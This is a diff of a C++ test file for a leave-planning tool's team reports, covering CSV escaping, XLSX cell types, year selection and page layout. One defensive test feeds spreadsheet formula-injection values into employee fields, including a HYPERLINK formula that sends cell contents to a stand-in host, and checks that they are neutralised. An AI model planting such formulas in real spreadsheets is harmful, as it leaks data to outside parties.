@@ -17,6 +17,7 @@
 #include "TempDir.h"
 #include "ToolRun.h"
 #include "uPageFiles.h"
+#include "uYearPage.h"
 
 namespace {
 
@@ -90,9 +91,9 @@ TEST_F(Report, CsvHasOneRowPerEmployee)
     EXPECT_EQ(ReadFile(dir.File("team.csv")),
               "\xEF\xBB\xBFIdentyfikator;Imię;Nazwisko;Należny;Zaległy;Wybrane;Pozostało;Ponad limit;Okresy urlopu;"
               "Odpoczynek 14 dni;Zaległy do 30.09\r\n"
-              "0042;Anna;Kowalska;26;4;11;19;nie;05.07–16.07, 22.12;tak;tak\r\n"
-              "0043;Łukasz;\"Nowak; Kos\";20;0;2;18;nie;14.07–15.07;nie;tak\r\n"
-              "0044;Zofia;Żak;2;0;3;-1;tak;14.07, 16.07, 27.12;nie;tak\r\n");
+              "'0042;Anna;Kowalska;26;4;11;19;nie;05.07–16.07, 22.12;tak;tak\r\n"
+              "'0043;Łukasz;\"Nowak; Kos\";20;0;2;18;nie;14.07–15.07;nie;tak\r\n"
+              "'0044;Zofia;Żak;2;0;3;-1;tak;14.07, 16.07, 27.12;nie;tak\r\n");
 }
 
 // Two working weeks before the year's end, with Christmas and the weekends
@@ -108,7 +109,7 @@ TEST_F(Report, CsvMarksARestTakenAfterTheEndOfSeptember)
     const TResult r = RunTool({"report", Plan("0045"), "--out", dir.File("late.csv")});
     ASSERT_EQ(r.Status, 0) << r.Err;
     const std::string csv = ReadFile(dir.File("late.csv"));
-    EXPECT_NE(csv.find("\r\n0045;;;26;5;9;22;nie;20.12–31.12;tak;nie\r\n"), std::string::npos) << csv;
+    EXPECT_NE(csv.find("\r\n'0045;;;26;5;9;22;nie;20.12–31.12;tak;nie\r\n"), std::string::npos) << csv;
 }
 
 TEST_F(Report, NamesAndSkipsPlansOfAnotherYearOrUnreadable)
@@ -301,4 +302,158 @@ int main(int argc, char** argv)
     QGuiApplication application(argc, argv);
     ::testing::InitGoogleTest(&argc, argv);
     return RUN_ALL_TESTS();
+}
+
+// The .csv as a spreadsheet opens it: ids keep their zeros, a lone one-day
+// period is no date, and --max-away leaves each employee's share of the
+// conflicts.
+TEST_F(Report, CsvKeepsIdsPeriodsAndConflictsForASpreadsheet)
+{
+    ASSERT_EQ(RunTool({"new", Plan("0045"), "--year", "2027", "--employee-id", "0045", "--name", "Jan", "--days-due",
+                       "26", "--chosen", "11-12", "--password-stdin"},
+                      "tajne\n")
+                  .Status,
+              0);
+    const TResult r = RunTool({"report", Plan("0042"), Plan("0043"), Plan("0044"), Plan("0045"), "--out",
+                               dir.File("team.csv"), "--max-away", "1"});
+    ASSERT_EQ(r.Status, 0) << r.Err;
+    EXPECT_EQ(ReadFile(dir.File("team.csv")),
+              "\xEF\xBB\xBFIdentyfikator;Imię;Nazwisko;Należny;Zaległy;Wybrane;Pozostało;Ponad limit;Okresy urlopu;"
+              "Odpoczynek 14 dni;Zaległy do 30.09;Dni ponad 1 nieobecnych\r\n"
+              "'0042;Anna;Kowalska;26;4;11;19;nie;05.07–16.07, 22.12;tak;tak;3\r\n"
+              "'0043;Łukasz;\"Nowak; Kos\";20;0;2;18;nie;14.07–15.07;nie;tak;2\r\n"
+              "'0044;Zofia;Żak;2;0;3;-1;tak;14.07, 16.07, 27.12;nie;tak;2\r\n"
+              "'0045;Jan;;26;0;1;25;nie;12.11–12.11;nie;tak;0\r\n");
+}
+
+// Texts from plans that a spreadsheet would run are written so that it
+// shows them instead.
+TEST_F(Report, CsvHoldsNoCellThatASpreadsheetRuns)
+{
+    const std::string id = "=HYPERLINK(\"http://example.invalid/?\"&A3,\"klik\")";
+    ASSERT_EQ(RunTool({"new", dir.File("x.kwgu"), "--year", "2027", "--employee-id", id, "--name", "+Jan", "--surname",
+                       "-Kos", "--comment", "x", "--days-due", "26", "--password-stdin"},
+                      "tajne\n")
+                  .Status,
+              0);
+    ASSERT_EQ(RunTool({"new", dir.File("y.kwgu"), "--year", "2027", "--employee-id", "@1", "--name", "\tA",
+                       "--days-due", "26", "--password-stdin"},
+                      "tajne\n")
+                  .Status,
+              0);
+    const TResult r = RunTool({"report", dir.File("x.kwgu"), dir.File("y.kwgu"), "--out", dir.File("team.csv")});
+    ASSERT_EQ(r.Status, 0) << r.Err;
+    const std::string csv = ReadFile(dir.File("team.csv"));
+    EXPECT_NE(csv.find("\r\n\"'=HYPERLINK(\"\"http://example.invalid/?\"\"&A3,\"\"klik\"\")\";'+Jan;'-Kos;26;"),
+              std::string::npos)
+        << csv;
+    EXPECT_NE(csv.find("\r\n'@1;'\tA;;26;"), std::string::npos) << csv;
+}
+
+// A stray plan of another year, even named first, is the one left out.
+TEST_F(Report, TheYearIsTheOneMostPlansShare)
+{
+    ASSERT_EQ(RunTool({"new", dir.File("stray.kwgu"), "--year", "2026", "--employee-id", "0099", "--days-due", "26",
+                       "--password-stdin"},
+                      "x\n")
+                  .Status,
+              0);
+    const TResult r = RunTool({"report", dir.File("stray.kwgu"), Plan("0042"), Plan("0043"), Plan("0044"), "--out",
+                               dir.File("team.csv")});
+    EXPECT_EQ(r.Status, 1);
+    EXPECT_EQ(r.Err, "wakanto-plan: " + dir.File("stray.kwgu") + ": a plan for 2026, not 2027; left out\n");
+    const std::string csv = ReadFile(dir.File("team.csv"));
+    for (const char* id : {"'0042;", "'0043;", "'0044;"}) EXPECT_NE(csv.find(id), std::string::npos) << id;
+    EXPECT_EQ(csv.find("0099"), std::string::npos);
+
+    // --year decides over the majority.
+    const TResult asked = RunTool({"report", dir.File("stray.kwgu"), Plan("0042"), Plan("0043"), "--out",
+                                   dir.File("old.csv"), "--year", "2026"});
+    EXPECT_EQ(asked.Status, 1);
+    EXPECT_EQ(asked.Err, "wakanto-plan: " + Plan("0042") + ": a plan for 2027, not 2026; left out\n" +
+                             "wakanto-plan: " + Plan("0043") + ": a plan for 2027, not 2026; left out\n");
+    EXPECT_NE(ReadFile(dir.File("old.csv")).find("\r\n'0099;"), std::string::npos);
+}
+
+// The workbook read back by a real reader: typed cells, frozen headers, the
+// conflict filled red.
+TEST_F(Report, XlsxHoldsTypedCellsFrozenHeadersAndRedConflicts)
+{
+    ASSERT_EQ(RunTool(ReportArgs("team.xlsx", {"--max-away", "2"})).Status, 0);
+    const auto read = Output(
+        "/usr/bin/python3 -c '\n"
+        "import sys, openpyxl\n"
+        "wb = openpyxl.load_workbook(sys.argv[1])\n"
+        "print(wb.sheetnames)\n"
+        "for ws in wb: print(ws.title, ws.freeze_panes)\n"
+        "s = wb[\"Pracownicy\"]\n"
+        "for row in s.iter_rows(min_row=1, max_row=4):\n"
+        "    print([(c.value, type(c.value).__name__) for c in row])\n"
+        "p = wb[\"Okresy\"]\n"
+        "print([(c.value, c.number_format) for c in p[2]])\n"
+        "a = wb[\"Nieobecni\"]\n"
+        "for row in a.iter_rows(min_row=195, max_row=198):\n"
+        "    print([c.value for c in row], row[0].fill.fgColor.rgb if row[0].fill.fill_type else None,\n"
+        "          row[1].fill.fgColor.rgb if row[1].fill.fill_type else None)\n"
+        "print(a.max_row)\n"
+        "' " + dir.File("team.xlsx") + " 2>&1");
+    if (!read) GTEST_SKIP() << "python3 with openpyxl (python3-openpyxl) is not available";
+    EXPECT_EQ(*read,
+              "['Pracownicy', 'Okresy', 'Nieobecni']\n"
+              "Pracownicy A2\nOkresy A2\nNieobecni A2\n"
+              "[('Identyfikator', 'str'), ('Imię', 'str'), ('Nazwisko', 'str'), ('Należny', 'str'), ('Zaległy', 'str'), "
+              "('Wybrane', 'str'), ('Pozostało', 'str'), ('Ponad limit', 'str'), ('Okresy urlopu', 'str'), "
+              "('Odpoczynek 14 dni', 'str'), ('Zaległy do 30.09', 'str'), ('Dni ponad 2 nieobecnych', 'str')]\n"
+              "[('0042', 'str'), ('Anna', 'str'), ('Kowalska', 'str'), (26, 'int'), (4, 'int'), (11, 'int'), "
+              "(19, 'int'), ('nie', 'str'), ('05.07–16.07, 22.12', 'str'), ('tak', 'str'), ('tak', 'str'), (1, 'int')]\n"
+              "[('0043', 'str'), ('Łukasz', 'str'), ('Nowak; Kos', 'str'), (20, 'int'), (0, 'int'), (2, 'int'), "
+              "(18, 'int'), ('nie', 'str'), ('14.07–15.07', 'str'), ('nie', 'str'), ('tak', 'str'), (1, 'int')]\n"
+              "[('0044', 'str'), ('Zofia', 'str'), ('Żak', 'str'), (2, 'int'), (0, 'int'), (3, 'int'), "
+              "(-1, 'int'), ('tak', 'str'), ('14.07, 16.07, 27.12', 'str'), ('nie', 'str'), ('tak', 'str'), (1, 'int')]\n"
+              "[('0042', 'General'), ('Anna', 'General'), ('Kowalska', 'General'), "
+              "(datetime.datetime(2027, 7, 5, 0, 0), 'dd.mm.yyyy'), (datetime.datetime(2027, 7, 16, 0, 0), 'dd.mm.yyyy'), "
+              "(12, 'General')]\n"
+              "[datetime.datetime(2027, 7, 13, 0, 0), 1] None None\n"
+              "[datetime.datetime(2027, 7, 14, 0, 0), 3] FFFF0000 FFFF0000\n"
+              "[datetime.datetime(2027, 7, 15, 0, 0), 2] None None\n"
+              "[datetime.datetime(2027, 7, 16, 0, 0), 2] None None\n"
+              "366\n");
+}
+
+// The team pages fit the staff: the rows fill the page's height, the figures
+// stay at 7 points or more, and a staff too large for one page continues on
+// the next; a small team's rows do not grow without end.
+TEST(TeamPages, RowsFillThePageAndFiguresStayLegible)
+{
+    const struct {
+        int employees;
+        int slices;
+        int rowsPerPage;
+    } cases[] = {{3, 1, 3}, {30, 1, 30}, {44, 1, 44}, {45, 2, 23}, {120, 3, 40}};
+    constexpr double BodyMm = 150;  // the least the header, the footer and the margins leave
+    for (const auto& c : cases) {
+        TTeamYear team;
+        team.Year = 2027;
+        team.Plans.resize(std::size_t(c.employees));
+        const TYearPage::TTeamLayout layout = TYearPage::TeamLayout(team);
+        EXPECT_EQ(layout.Slices, c.slices) << c.employees;
+        EXPECT_EQ(layout.RowsPerPage, c.rowsPerPage) << c.employees;
+        EXPECT_EQ(TYearPage::TeamPageCount(team), 4 * c.slices) << c.employees;
+        EXPECT_GE(layout.FigurePt, 7.0) << c.employees;
+        EXPECT_LE(layout.RowHeightMm, 7.0) << c.employees;
+        if (c.employees >= 30) {
+            EXPECT_GE(layout.RowHeightMm * (c.rowsPerPage + 1), BodyMm) << c.employees;
+        }
+    }
+
+    // 120 employees drawn: three pages per quarter.
+    TTeamYear team;
+    team.Year = 2027;
+    team.Plans.resize(120);
+    const TOffscreenPageDrawer drawer;
+    TempDir dir;
+    std::ofstream(dir.File("team.pdf"), std::ios::binary) << drawer.Team(team, "pdf");
+    const auto info = Output("pdfinfo " + dir.File("team.pdf"));
+    if (!info) GTEST_SKIP() << "pdfinfo (poppler-utils) is not available";
+    EXPECT_NE(info->find("Pages:           12\n"), std::string::npos) << *info;
 }
